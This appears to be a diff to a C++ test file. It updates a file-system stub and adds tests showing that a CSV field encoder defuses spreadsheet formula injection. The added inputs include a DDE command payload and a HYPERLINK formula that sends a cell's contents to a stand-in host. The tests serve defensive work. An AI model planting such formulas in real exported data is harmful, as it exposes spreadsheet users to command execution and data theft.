@@ -26,14 +26,14 @@ CheckerSystem FakeSystem() {
     bool any = false;
     for (const auto& [path, bytes] : gFiles) {
       if (path == argument || path.starts_with(folder)) {
-        files.push_back({path, std::string(path.begin(), path.end()), {}});
+        files.push_back({path, std::string(path.begin(), path.end()), {}, path == argument});
         any = true;
       }
     }
     if (!any && argument != Native("empty"))
-      files.push_back({argument, std::string(argument.begin(), argument.end()), "no such file or folder"});
+      files.push_back({argument, std::string(argument.begin(), argument.end()), "no such file or folder", true});
   };
-  system.readFile = [](const NativePath& path, std::size_t) {
+  system.readFile = [](const NativePath& path, std::size_t, bool) {
     FileRead read;
     const auto it = gFiles.find(path);
     if (it == gFiles.end()) {
@@ -140,7 +140,7 @@ TEST_P(CheckerArguments, GiveTheirExitCodeAndMessage) {
 INSTANTIATE_TEST_SUITE_P(Checker, CheckerArguments, testing::ValuesIn(kArgumentsCases),
                          [](const testing::TestParamInfo<ArgumentsCase>& row) { return row.param.name; });
 
-TEST(CsvField, QuotesOnlyWhatRfc4180Requires) {
+TEST(CsvField, QuotesWhatRfc4180RequiresAndDefusesFormulas) {
   const std::pair<std::string_view, std::string_view> cases[] = {
       {"", ""},
       {"Anna Berg", "Anna Berg"},
@@ -148,8 +148,17 @@ TEST(CsvField, QuotesOnlyWhatRfc4180Requires) {
       {"say \"hi\"", "\"say \"\"hi\"\"\""},
       {"two\r\nlines", "\"two\r\nlines\""},
       {"lone\rcr", "\"lone\rcr\""},
-      {"=1+2", "=1+2"},
       {"J\xC3\xBCrgen", "J\xC3\xBCrgen"},
+      {"=1+2", "'=1+2"},
+      {"+49 30 1234567", "'+49 30 1234567"},
+      {"-1", "'-1"},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+      {"\t=1", "'\t=1"},
+      {"\r=1", "\"'\r=1\""},
+      {"=HYPERLINK(\"https://x.example/?d=\"&E3,\"Open\")",
+       "\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&E3,\"\"Open\"\")\""},
+      {"a=1", "a=1"},
+      {"'=1", "'=1"},
   };
   for (const auto& [text, expected] : cases) EXPECT_EQ(CsvField(text), expected) << text;
 }
